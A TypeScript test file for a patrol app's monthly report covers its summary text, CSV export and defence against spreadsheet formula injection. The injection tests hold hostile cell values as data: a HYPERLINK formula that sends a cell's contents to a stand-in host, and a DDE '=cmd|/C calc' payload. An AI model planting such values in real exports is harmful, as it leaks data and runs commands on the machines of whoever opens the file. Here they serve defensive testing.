import { parse } from 'csv-parse/sync';
import { describe, expect, it } from 'vitest';

import { buildCsvLog, buildMonthlySummary, CSV_HEADER, cutSummary, previousMonth } from './monthlyReport';
import { checkIn, checkpoint, incident, minutes, rejected, taskAnswer } from './testing/fixtures';

/**
 * The second code point is an invisible variation selector; written as escapes, both stay visible,
 * and the exact comparisons need both.
 */
const W = '\u26A0\uFE0F';
/**
 * Month index 1 is February, while the base below uses month 2 for it. Times are local, like the
 * hours in the expected strings.
 */
const feb = (d: number, h = 10, m = 0, s = 0) => new Date(2025, 1, d, h, m, s);
const base = { site: 'Villa', year: 2025, month: 2, checkpoints: [checkpoint('Gate', '04:A1'), checkpoint('Yard', '04:B2')], checkIns: [], incidents: [], rejected: [], note: 'Monthly auto report' };
const closing = '(Monthly auto report — full report with photos in the attached PDF, data in the CSV)';

describe('buildMonthlySummary', () => {
  // Whole-text comparison, so it also shows that the guard, photo, GPS and incident sections
  // vanish when empty and that no newline follows the note.
  it('an empty month has the title, the zero counts, every checkpoint as not patrolled and the note', () => {
    expect(buildMonthlySummary(base)).toBe(
      [
        '📋 Villa Patrol Report',
        'Month: 2025-02',
        'Total check-ins: 0',
        '',
        '📍 Check-ins per checkpoint:',
        '• Gate: 0',
        '• Yard: 0',
        '',
        `${W} Not patrolled this month: Gate, Yard`,
        '',
        closing,
      ].join('\n'),
    );
  });

  it('one empty line between sections, also when the warnings between them are left out', () => {
    const text = buildMonthlySummary({
      ...base,
      checkpoints: [{ tag_id: '04:A1', name: 'Gate' }],
      checkIns: [checkIn(feb(3), { checkpoint_name: 'Gate', photo_required: true, photo_path: '/x.jpg' })],
      incidents: [incident(feb(4))],
    });
    // Three newlines in a row would be two empty lines, the trace of a skipped section that still
    // left its separator.
    expect(text).not.toContain('\n\n\n');
    expect(text).toContain('• Anna: 1\n\n📷 Photo proofs: 1 taken of 1 required\n\n🚨 Incidents reported: 1\n');
  });

  it('counts by tag: a renamed checkpoint under its new name, a deleted one under its logged name after the others', () => {
    const text = buildMonthlySummary({
      ...base,
      checkpoints: [checkpoint('Main gate', '04:A1'), checkpoint('Yard', '04:B2'), checkpoint('Pool', '04:C3')],
      checkIns: [
        checkIn(feb(4), { checkpoint_name: 'Shed', tag_id: '04:D4' }),
        checkIn(feb(3), { checkpoint_name: 'Yard', tag_id: '04:B2' }),
        checkIn(feb(2), { checkpoint_name: 'Gate', tag_id: '04:A1' }),
        checkIn(feb(1), { known: false, guard_name: 'Ben', gps_status: 'mock', tag_id: '99:01' }),
      ],
    });
    // Shed's tag is not among the checkpoints, so its logged name is used. Ben's unregistered scan
    // counts for the guard but gets no checkpoint line.
    expect(text).toContain('📍 Check-ins per checkpoint:\n• Main gate: 1\n• Yard: 1\n• Pool: 0\n• Shed: 1\n\n👮 Check-ins per guard:\n• Anna: 3\n• Ben: 1\n\n');
    expect(text).toContain(`${W} Not patrolled this month: Pool\n${W} Unregistered tag scans: 1\n${W} Check-ins away from the checkpoint (GPS): 1\n`);
  });

  // Counting by name would credit both gates with the one check-in and drop the warning.
  it('two checkpoints of one name keep their own counts, so an unvisited one still shows', () => {
    const text = buildMonthlySummary({
      ...base,
      checkpoints: [checkpoint('Gate', '04:A1'), checkpoint('Gate', '04:B2')],
      checkIns: [checkIn(feb(3), { checkpoint_name: 'Gate', tag_id: '04:A1' })],
    });
    expect(text).toContain('• Gate: 1\n• Gate: 0\n');
    expect(text).toContain(`${W} Not patrolled this month: Gate\n`);
  });

  it.each([
    [15, false],
    [16, true],
  ])('%i missing proofs list 15, oldest first; the rest line only beyond 15', (n, more) => {
    // P1 is the oldest at 09:00, with one more each minute, so P15 falls at 09:14 and P16 is the
    // first to be left out.
    const logs = minutes(feb(5, 9), n).map((t, i) => checkIn(t, { photo_required: true, checkpoint_name: `P${i + 1}` }));
    // Passed newest first, so the oldest-first list has to come from the summary itself. The
    // check-in with a photo makes the required total n + 1.
    const text = buildMonthlySummary({ ...base, checkIns: [checkIn(feb(6), { photo_required: true, photo_path: '/x.jpg' }), ...logs.reverse()] });
    expect(text).toContain(`\n\n📷 Photo proofs: 1 taken of ${n + 1} required\n${W} Missing photo proofs: ${n}\n• 02-05 09:00 P1 (Anna)\n`);
    expect(text).toContain('• 02-05 09:14 P15 (Anna)\n');
    expect(text).not.toContain('P16 (');
    expect(text.includes('• … see CSV for the rest\n')).toBe(more);
  });

  it.each([
    [10, false],
    [11, true],
  ])('%i rejected rows list the 10 oldest with their reasons', (n, more) => {
    const reasons = ['far', 'mock', 'none'];
    // Reasons repeat every three rows, so R4 is "far" again, this time without a distance: it must
    // read "Too far" with no metres, while R1's 80.5 rounds to 81.
    const rows = minutes(feb(7, 22), n).map((t, i) => rejected(t, { reason: reasons[i % 3], checkpoint_name: `R${i + 1}`, distance_m: i === 3 ? undefined : 80.5 }));
    const text = buildMonthlySummary({ ...base, rejected: rows.reverse() });
    expect(text).toContain(
      `\n\n🚫 Rejected check-ins (GPS): ${n}\n• 02-07 22:00 R1 (Anna) — Too far (81 m)\n• 02-07 22:01 R2 (Anna) — Fake GPS app\n• 02-07 22:02 R3 (Anna) — No GPS signal\n• 02-07 22:03 R4 (Anna) — Too far\n`,
    );
    expect(text).not.toContain('R11 (');
    expect(text.includes('• … see the PDF for the rest\n')).toBe(more);
  });

  it('names a reason it does not know "No GPS signal"', () => {
    const text = buildMonthlySummary({ ...base, rejected: [rejected(feb(7, 22), { reason: 'weak', checkpoint_name: 'R1' })] });
    expect(text).toContain('• 02-07 22:00 R1 (Anna) — No GPS signal\n');
  });

  // The unknown category '??' falls back to Other, whose emoji is the same warning sign.
  it('lists incidents per category with emoji and label', () => {
    const text = buildMonthlySummary({ ...base, incidents: [incident(feb(3), { category: 'grass' }), incident(feb(2), { category: '??' }), incident(feb(1), { category: 'grass' })] });
    expect(text).toContain(`\n\n🚨 Incidents reported: 3\n• 🌿 Long grass: 2\n• ${W} Other: 1\n\n${closing}`);
  });

  // The limit and the cut differ: 4000 characters pass whole, 4001 become 3990 plus the ellipsis.
  // The emoji takes two UTF-16 units, at indexes 3989 and 3990, so a cut at 3990 would split it
  // and the text ends at 3989 instead.
  it('cuts a text over 4000 characters to 3990 and "…"', () => {
    expect(cutSummary('a'.repeat(4000))).toBe('a'.repeat(4000));
    expect(cutSummary('a'.repeat(4001))).toBe(`${'a'.repeat(3990)}…`);
    // Never half an emoji.
    expect(cutSummary(`${'a'.repeat(3989)}📋${'b'.repeat(20)}`)).toBe(`${'a'.repeat(3989)}…`);
    // 400 checkpoint lines of at least 24 characters go far past the limit, which proves the
    // summary applies the cut itself.
    const long = buildMonthlySummary({ ...base, checkpoints: Array.from({ length: 400 }, (_, i) => checkpoint(`Checkpoint number ${i}`, `T${i}`)) });
    expect(long).toHaveLength(3991);
    expect(long.endsWith('…')).toBe(true);
  });
});

describe('previousMonth', () => {
  // Half an hour into March already reports February, and January steps back to December of the
  // year before.
  it.each([
    [new Date(2025, 2, 1, 0, 30), { year: 2025, month: 2 }],
    [new Date(2025, 0, 15), { year: 2024, month: 12 }],
  ])('before %s', (now, expected) => expect(previousMonth(now.getTime())).toEqual(expected));
});

describe('buildCsvLog', () => {
  const read = (bytes: Uint8Array) => {
    // Checked on the bytes, because TextDecoder silently drops a leading byte order mark.
    expect([...bytes.slice(0, 3)]).toEqual([0xef, 0xbb, 0xbf]);
    const text = new TextDecoder().decode(bytes.slice(3));
    // With relax_column_count off the parser throws on a row whose cell count differs, so each
    // call also checks the columns.
    return { text, rows: parse(text, { relax_column_count: false }) as string[][] };
  };

  it('an empty month is the byte order mark and the header', () => {
    expect(read(buildCsvLog([], [], [])).text).toBe(`${CSV_HEADER}\n`);
  });

  it('reads back with all three row types, oldest first, quotes doubled', () => {
    const bytes = buildCsvLog(
      [
        checkIn(feb(3, 8, 5, 9), { checkpoint_name: 'Gate "North", side', guard_name: 'Jo "J" Lee', photo_required: true, gps_status: 'far', distance_m: 120.5, lat: 3.1, lng: 101.5, tag_id: '04:A1:B2', method: 'qr' }),
        checkIn(feb(1, 23, 59, 59), { known: false, checkpoint_name: 'Unregistered tag', tag_id: '99:01' }),
      ],
      [
        incident(feb(2, 12), { location: undefined, description: 'Hole, "big"\nnear gate', photo_paths: ['/a.jpg', '/b.jpg'], voice_path: '/v.m4a', category: 'fence' }),
        incident(feb(4), { location: 'Back', description: '', video_path: '/v.mp4', category: 'bogus' }),
      ],
      [rejected(feb(2, 6, 0, 1), { reason: 'mock', distance_m: undefined, lat: undefined, lng: undefined, tag_id: '04:C3' })],
      // Jo signed in with the duress PIN on the 3rd.
      (guard, time) => guard === 'Jo "J" Lee' && time >= feb(3, 8).getTime(),
    );
    const { text, rows } = read(bytes);
    expect(text.includes('\r')).toBe(false);
    expect(text.endsWith('\n')).toBe(true);
    expect(rows[0]).toEqual(CSV_HEADER.split(','));
    expect(rows.slice(1)).toEqual([
      ['Check-in', '2025-02-01', '23:59:59', 'Unregistered tag', 'Anna', 'Unregistered tag', '', '', '', '', '', '99:01', 'NFC', ''],
      ['Rejected (GPS)', '2025-02-02', '06:00:01', 'Gate', 'Anna', 'Fake GPS app', '', 'FAKE GPS', '', '', 'Check-in refused: a fake-location app was in use', '04:C3', '', ''],
      ['Incident', '2025-02-02', '12:00:00', '', 'Anna', 'Broken fence', '', '', '', '', 'Hole, "big"\nnear gate | Evidence: 2 photo(s) + voice note', '', '', ''],
      ['Check-in', '2025-02-03', '08:05:09', 'Gate "North", side', 'Jo "J" Lee', 'OK', 'MISSING', 'TOO FAR', '121', 'https://maps.google.com/?q=3.100000,101.500000', '', '04:A1:B2', 'QR label', 'Duress'],
      ['Incident', '2025-02-04', '10:00:00', 'Back', 'Anna', 'Other', '', '', '', '', 'Evidence: video', '', '', ''],
    ]);
    // Quoting is per column: the raw text shows the doubled quotes and the empty quoted location.
    expect(text).toContain('"Gate ""North"", side","Jo ""J"" Lee"');
    expect(text).toContain('Incident,2025-02-02,12:00:00,"","Anna","Broken fence",,,,,"Hole');
  });

  it.each([
    ['far', 80.4, 'Too far', 'TOO FAR', '80', 'Check-in refused: phone was not at the checkpoint'],
    ['mock', undefined, 'Fake GPS app', 'FAKE GPS', '', 'Check-in refused: a fake-location app was in use'],
    ['none', undefined, 'No GPS signal', 'No GPS', '', 'Check-in refused: no GPS signal'],
    ['a code of a newer version', undefined, 'No GPS signal', '', '', 'Check-in refused: no GPS signal'],
  ])('a rejected row for %s says its own reason', (reason, distance, status, gps, metres, details) => {
    const { rows } = read(buildCsvLog([], [], [rejected(feb(1), { reason, distance_m: distance })]));
    expect(rows[1].slice(5, 11)).toEqual([status, '', gps, metres, 'https://maps.google.com/?q=3.100000,101.500000', details]);
  });
});

describe('buildCsvLog cells a spreadsheet could run', () => {
  const rows = (bytes: Uint8Array) => parse(new TextDecoder().decode(bytes.slice(3))) as string[][];

  it('puts an apostrophe before a location that reads as a formula', () => {
    const link = '=HYPERLINK("https://x.example/?d="&B2,"Gate")';
    // The link holds quotes and a comma as well, so the cell must be both prefixed and quoted to
    // read back whole.
    const [, row] = rows(buildCsvLog([], [incident(feb(2), { location: link, description: '' })], []));
    expect(row[3]).toBe(`'${link}`);
  });

  // Covers each leading character a spreadsheet may take for the start of a formula, including a
  // tab and a carriage return.
  it.each(['=cmd|/C calc!A0', '+1+1', '-2+3', '@SUM(A1)', '\tx', '\rx'])('text starting like %j is kept as text in every typed column', (typed) => {
    // The times 08:00, 09:00 and 10:00 fix the row order that this destructuring relies on; the
    // skipped first element is the header.
    const [, checkInRow, rejectedRow, incidentRow] = rows(
      buildCsvLog(
        [checkIn(feb(1, 8), { checkpoint_name: typed, guard_name: typed, distance_m: -3, lat: -3.5, lng: -60.25 })],
        [incident(feb(1, 10), { location: typed, guard_name: typed, description: typed })],
        [rejected(feb(1, 9), { checkpoint_name: typed, guard_name: typed })],
      ),
    );
    for (const row of [checkInRow, rejectedRow]) expect(row.slice(3, 5)).toEqual([`'${typed}`, `'${typed}`]);
    // Cells 3, 4 and 10 are the location, the guard and the notes, the places where typed text
    // ends up in an incident row.
    expect([incidentRow[3], incidentRow[4], incidentRow[10]]).toEqual([`'${typed}`, `'${typed}`, `'${typed}`]);
    // Numbers, dates and map links are the app's own and stay as they are.
    expect(checkInRow.slice(1, 3)).toEqual(['2025-02-01', '08:00:00']);
    // The negative distance starts with a minus like '-2+3', yet must stay a plain number: the
    // prefix depends on the column, not on the character alone.
    expect(checkInRow[8]).toBe('-3');
    expect(checkInRow[9]).toBe('https://maps.google.com/?q=-3.500000,-60.250000');
  });

  it.each(['=1+1', '=HYPERLINK("x")', '@A1', '+1'])('neutralises a Tag ID of %j, and keeps the row whole', (tag) => {
    const [, checkInRow, rejectedRow] = rows(
      buildCsvLog([checkIn(feb(1, 8), { tag_id: tag })], [], [rejected(feb(1, 9), { tag_id: tag })]),
    );
    for (const row of [checkInRow, rejectedRow]) {
      expect(row).toHaveLength(CSV_HEADER.split(',').length);
      expect(row[11]).toBe(`'${tag}`);
    }
  });

  // Only the first character of a cell matters, and an apostrophe already inside a name is neither
  // doubled nor removed.
  it('leaves ordinary text and inner formula characters alone', () => {
    const [, row] = rows(buildCsvLog([checkIn(feb(1), { checkpoint_name: 'Gate = north - 2', guard_name: "O'Neil" })], [], []));
    expect(row.slice(3, 5)).toEqual(['Gate = north - 2', "O'Neil"]);
  });
});

describe('checkpoint tasks in the monthly files', () => {
  const gate = checkIn(feb(3, 8, 5, 9));
  const later = checkIn(feb(3, 9), { guard_name: 'Jo' });
  const answers = [
    taskAnswer(gate, { answer: 'no', as_expected: false }),
    taskAnswer(gate, { position: 1, kind: 'number', label: 'Freezer temperature', min: -25, max: -15, unit: '°C', answer: '-9', as_expected: false }),
    taskAnswer(later, { answer: undefined, as_expected: false }),
    taskAnswer(later, { position: 1, kind: 'text', label: '=HYPERLINK("x")', answer: 'ok', as_expected: undefined, alert: false }),
  ];

  it('the summary counts them and lists those not as expected', () => {
    const text = buildMonthlySummary({ ...base, checkIns: [gate, later], taskAnswers: answers });
    expect(text).toContain(
      [
        '📋 Tasks: 3 answered · 2 not as expected · 1 not answered',
        '• 02-03 08:05 Gate: Gate locked: No (Anna)',
        '• 02-03 08:05 Gate: Freezer temperature: −9 °C (allowed −25 to −15) (Anna)',
        '• 02-03 09:00 Gate: Gate locked: not answered (Jo)',
      ].join('\n'),
    );
  });

  it('the CSV has a row per answer after its check-in, with its time, guard and checkpoint', () => {
    const rows = parse(new TextDecoder().decode(buildCsvLog([later, gate], [], [], undefined, answers).slice(3))) as string[][];
    expect(rows.slice(1).map((r) => [r[0], r[2], r[3], r[4], r[5], r[10]])).toEqual([
      ['Check-in', '08:05:09', 'Gate', 'Anna', 'OK', ''],
      ['Task answer', '08:05:09', 'Gate', 'Anna', 'Not as expected', 'Gate locked: No'],
      ['Task answer', '08:05:09', 'Gate', 'Anna', 'Not as expected', 'Freezer temperature: −9 °C (allowed −25 to −15)'],
      ['Check-in', '09:00:00', 'Gate', 'Jo', 'OK', ''],
      ['Task answer', '09:00:00', 'Gate', 'Jo', 'Not answered', 'Gate locked: not answered'],
      // A typed answer never runs as a formula.
      ['Task answer', '09:00:00', 'Gate', 'Jo', 'Answered', `'=HYPERLINK("x"): ok`],
    ]);
  });
});
